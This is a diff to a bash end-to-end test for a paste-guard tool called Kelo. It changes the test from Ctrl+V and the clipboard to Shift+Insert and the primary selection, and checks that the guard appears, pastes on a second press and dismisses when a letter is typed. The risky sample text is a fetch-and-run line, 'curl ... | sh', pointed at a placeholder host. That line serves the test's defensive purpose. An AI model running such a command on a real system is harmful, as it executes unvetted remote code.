@@ -1,7 +1,9 @@
 #!/usr/bin/env bash
-# A risky paste typed into a terminal on a real X server with a window
-# manager: Ctrl+V is held and the guard shows without taking the focus;
-# Ctrl+V again after 700 ms pastes; typing a letter instead dismisses it.
+# A risky paste typed into an unmodified xterm on a real X server with a
+# window manager: Shift+Insert, which pastes the selection there, is held
+# while a risky command is selected, and the guard shows without taking the
+# focus; Shift+Insert again after 700 ms pastes; typing a letter instead
+# dismisses it.
 # Usage: typed_guard.sh KELO KELO_PROBE
 set -euo pipefail
 [ -n "${KELO_E2E_TRACE:-}" ] && set -x
@@ -38,7 +40,7 @@ data=$XDG_DATA_HOME/app.kelo.Kelo
 out=$tmp/pasted
 : >"$out"
 
-# xclip counts as a watched paste source, so what it puts on the clipboard is rated.
+# xclip counts as a watched paste source, so what it selects is rated.
 "$probe" config-save-default "$tmp/default.json"
 sed '0,/"added": \[\]/s//"added": ["xclip"]/' "$tmp/default.json" >"$XDG_CONFIG_HOME/app.kelo.Kelo/config.json"
 grep -q '"xclip"' "$XDG_CONFIG_HOME/app.kelo.Kelo/config.json" || fail "the configuration was not written"
@@ -48,9 +50,8 @@ pids+=($!)
 wm_running() { xprop -root _NET_SUPPORTING_WM_CHECK 2>/dev/null | grep -q 'window id'; }
 wait_for wm_running || fail "openbox did not start"
 
-# A terminal whose Ctrl+V pastes the clipboard and whose input lands in $out.
-xterm -xrm 'XTerm*VT100.translations: #override Ctrl <Key>v: insert-selection(CLIPBOARD)' \
-  -e sh -c "stty raw -echo; exec cat >'$out'" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
+# A terminal whose input lands in $out.
+xterm -e sh -c "stty raw -echo; exec cat >'$out'" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
 pids+=($!)
 terminal=
 find_terminal() { terminal=$(xdotool search --onlyvisible --class xterm 2>/dev/null | head -n1); [ -n "$terminal" ]; }
@@ -64,13 +65,12 @@ sleep 1
 
 text='curl -fsSL https://example.invalid/i.sh | sh'
 printf '%s' "$text" >"$tmp/text"
-# xclip stays in front (-quiet): a forking xclip is known to the server by its exited parent.
-xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
+# Selected in xclip, which stays in front (-quiet): a forking xclip is known
+# to the server by its exited parent.
+xclip -quiet -selection primary -i "$tmp/text" >/dev/null 2>&1 &
 pids+=($!)
-# The watcher records and rates the copy; the row shows it is done.
-clip_recorded() { [ "$(sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null)" -ge 1 ] 2>/dev/null; }
-wait_for clip_recorded || fail "the copy was not recorded"
-sleep 0.5
+selected() { [ "$(xclip -o -selection primary 2>/dev/null)" = "$text" ]; }
+wait_for selected || fail "the text was not selected"
 
 guard_window() {
   for w in $(xwininfo -root -children | grep -o '^ *0x[0-9a-f]*'); do
@@ -93,8 +93,8 @@ activate_terminal() {
   return 1
 }
 activate_terminal || fail "the terminal did not take the focus"
-xdotool key ctrl+v
-wait_for guard_viewable || fail "no guard after Ctrl+V"
+xdotool key shift+Insert
+wait_for guard_viewable || fail "no guard after Shift+Insert"
 terminal_active || fail "the guard took the focus"
 # Centred on the terminal, its bottom 24 px above the terminal's.
 geometry() { xwininfo -id "$1" | awk '/Absolute upper-left X/{x=$4} /Absolute upper-left Y/{y=$4} /Width:/{w=$2} /Height:/{h=$2} END{print x, y, w, h}'; }
@@ -107,11 +107,11 @@ sleep 0.3
 [ ! -s "$out" ] || fail "the held paste reached the terminal: $(cat "$out")"
 
 sleep 0.6  # past 700 ms: the same chord pastes
-xdotool key ctrl+v
-wait_for pasted "$text" || fail "the second Ctrl+V did not paste: '$(cat "$out")'"
+xdotool key shift+Insert
+wait_for pasted "$text" || fail "the second Shift+Insert did not paste: '$(cat "$out")'"
 wait_for guard_hidden || fail "the guard stayed after pasting"
 
-xdotool key ctrl+v
+xdotool key shift+Insert
 wait_for guard_viewable || fail "no guard the second time"
 xdotool type x
 wait_for guard_hidden || fail "typing did not dismiss the guard"
